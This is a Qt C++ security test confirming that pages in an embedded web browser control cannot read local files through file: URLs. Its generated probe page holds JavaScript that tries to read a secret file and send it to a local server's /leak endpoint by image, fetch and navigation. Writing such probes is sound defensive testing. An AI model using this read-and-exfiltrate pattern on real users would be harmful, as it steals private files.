// No page reads the user's files: neither a page of the package (served
// through pack:) nor an outside page can fetch a file: address. Each probe
// page tries and, if it reads the file, sends it to a local server; its title
// tells the test how the attempt ended. The server must receive nothing.
#include "LocalHttpServer.h"
#include "PackageScheme.h"
#include "WebBrowserControl.h"

#include <QApplication>
#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QTest>
#include <QWebEngineView>

namespace {

// Tries `read` (a promise for the text of a file); on success sends what it
// read to the server by every route a page has.
QByteArray probePage(const QUrl &server, const QString &read)
{
    return QStringLiteral(
               "<!DOCTYPE html><html><head><title>probing</title></head><body><script>\n"
               "const leak = t => { const to = '%1/leak?' + encodeURIComponent(t);\n"
               "  document.title = 'read: ' + t; new Image().src = to; fetch(to).catch(() => {});\n"
               "  setTimeout(() => { location.href = to; }, 0); };\n"
               "try { (%2).then(leak, () => { document.title = 'blocked'; }); }\n"
               "catch (e) { document.title = 'blocked'; }\n"
               "</script></body></html>\n")
        .arg(server.toString(), read)
        .toUtf8();
}

const QString fetchRead = QStringLiteral("fetch('%1').then(r => r.text())");
const QString xhrRead = QStringLiteral(
    "new Promise((ok, fail) => { const x = new XMLHttpRequest(); x.open('GET', '%1');"
    " x.onload = () => ok(x.responseText); x.onerror = fail; x.send(); })");

} // namespace

class tst_FileReads : public QObject
{
    Q_OBJECT

    QTemporaryDir folder; // the program folder of this run
    QString secretPath;

private slots:
    void initTestCase()
    {
        QVERIFY(folder.isValid());
        secretPath = folder.filePath(QStringLiteral("secret.txt"));
        QFile secret(secretPath);
        QVERIFY(secret.open(QIODevice::WriteOnly));
        secret.write("the user's secret");
    }

    void noPageReadsFiles_data()
    {
        QTest::addColumn<bool>("packagePage"); // else an outside page
        QTest::addColumn<QString>("read");
        QTest::newRow("package page, fetch") << true << fetchRead;
        QTest::newRow("package page, XMLHttpRequest") << true << xhrRead;
        QTest::newRow("outside page, fetch") << false << fetchRead;
        QTest::newRow("outside page, XMLHttpRequest") << false << xhrRead;
    }
    void noPageReadsFiles()
    {
        QFETCH(bool, packagePage);
        QFETCH(QString, read);
        LocalHttpServer server;
        QVERIFY(server.isListening());
        const QByteArray page = probePage(server.base(), read.arg(QUrl::fromLocalFile(secretPath).toString()));
        server.replies.insert(QStringLiteral("/probe.html"), {200, page, false, "text/html"});
        QFile probe(folder.filePath(QStringLiteral("probe.dat")));
        QVERIFY(probe.open(QIODevice::WriteOnly | QIODevice::Truncate));
        probe.write(page);
        probe.close();

        QWidget host;
        WebBrowserControl browser(folder.path(), &host);
        host.show();
        browser.Navigate(packagePage ? probe.fileName() : server.base().toString() + QStringLiteral("/probe.html"));
        QWebEngineView *view = browser.view();
        QTRY_VERIFY_WITH_TIMEOUT(view->title() == QLatin1String("blocked") || view->title().startsWith("read: "), 20000);
        QCOMPARE(view->title(), QStringLiteral("blocked"));
        QVERIFY(server.requests.filter(QStringLiteral("/leak")).isEmpty());
    }
};

int main(int argc, char *argv[])
{
    PackageScheme::registerScheme();
    QApplication app(argc, argv);
    tst_FileReads test;
    return QTest::qExec(&test, argc, argv);
}

#include "tst_filereads.moc"
